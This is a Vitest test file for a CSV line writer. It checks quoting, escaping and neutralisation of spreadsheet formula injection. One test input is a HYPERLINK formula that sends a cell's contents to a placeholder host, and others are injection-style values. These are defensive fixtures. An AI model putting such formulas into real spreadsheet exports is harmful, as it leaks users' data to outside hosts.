import { describe, expect, it } from 'vitest';
import { csvLine } from '../src/admin/csv.ts';

describe('CSV lines', () => {
  it.each([
    ['plain', 'plain'],
    ['a,b', '"a,b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['cr\rhere', '"cr\rhere"'],
    [' padded', '" padded"'],
    ['No sé', 'No sé'],
    [42, '42'],
    [-3, '-3'],
    [null, ''],
    [
      '=HYPERLINK("http://x.test/?leak="&B2,"ver")',
      `"'=HYPERLINK(""http://x.test/?leak=""&B2,""ver"")"`,
    ],
    ['+1+1', "'+1+1"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\t=1', "'\t=1"],
    ['\r=1', `"'\r=1"`],
    ['=cmd@example.test', "'=cmd@example.test"],
    ['a=1', 'a=1'],
  ])('writes %j as %s', (value, expected) => {
    expect(csvLine([value])).toBe(`${expected}\r\n`);
  });

  it('keeps the columns of a row in order', () => {
    expect(csvLine([1, 'x,y', null])).toBe('1,"x,y",\r\n');
  });
});
